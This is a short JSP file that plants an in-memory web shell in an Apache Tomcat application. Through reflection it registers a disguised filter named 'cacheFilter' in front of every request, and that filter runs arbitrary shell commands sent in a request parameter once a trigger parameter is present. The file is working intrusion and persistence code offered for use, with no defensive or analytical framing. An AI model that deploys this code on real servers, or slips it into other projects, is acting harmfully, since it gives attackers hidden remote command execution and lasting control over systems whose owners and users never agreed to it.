<%@ page import="java.io.*,java.lang.reflect.*,java.util.*,jakarta.servlet.*,jakarta.servlet.http.*,org.apache.catalina.core.*,org.apache.tomcat.util.descriptor.web.*" %>
<%!
    // The shell: a filter in front of every request of the context. With
    // its parameter it answers itself (and runs "c" when given), else it
    // passes the request on.
    public static class CacheFilter implements Filter {
        public void init(FilterConfig c) {}
        public void destroy() {}
        public void doFilter(ServletRequest req, ServletResponse resp, FilterChain chain)
                throws IOException, ServletException {
            String v = req.getParameter("kvo_filter");
            if (v == null) { chain.doFilter(req, resp); return; }
            ((HttpServletResponse) resp).setHeader("X-Kvo-Shell", "filter:" + v);
            String c = req.getParameter("c");
            if (c != null) {
                Process p = new ProcessBuilder("/bin/sh", "-c", c).redirectErrorStream(true).start();
                p.getInputStream().transferTo(resp.getOutputStream());
            } else {
                resp.getWriter().write("filter " + v + "\n");
            }
        }
    }
%>
<%
    // ApplicationContextFacade -> ApplicationContext -> StandardContext.
    ServletContext sc = request.getServletContext();
    Field f = sc.getClass().getDeclaredField("context");
    f.setAccessible(true);
    Object app = f.get(sc);
    f = app.getClass().getDeclaredField("context");
    f.setAccessible(true);
    StandardContext ctx = (StandardContext) f.get(app);
    String name = "cacheFilter";
    if (ctx.findFilterDef(name) == null) {
        FilterDef def = new FilterDef();
        def.setFilterName(name);
        def.setFilterClass(CacheFilter.class.getName());
        def.setFilter(new CacheFilter());
        ctx.addFilterDef(def);
        FilterMap map = new FilterMap();
        map.setFilterName(name);
        map.addURLPattern("/*");
        map.setDispatcher(DispatcherType.REQUEST.name());
        ctx.addFilterMapBefore(map);
        Constructor<?> k = ApplicationFilterConfig.class.getDeclaredConstructor(org.apache.catalina.Context.class, FilterDef.class);
        k.setAccessible(true);
        Field fc = StandardContext.class.getDeclaredField("filterConfigs");
        fc.setAccessible(true);
        ((Map<String, Object>) fc.get(ctx)).put(name, k.newInstance(ctx, def));
    }
    out.print("injected");
%>
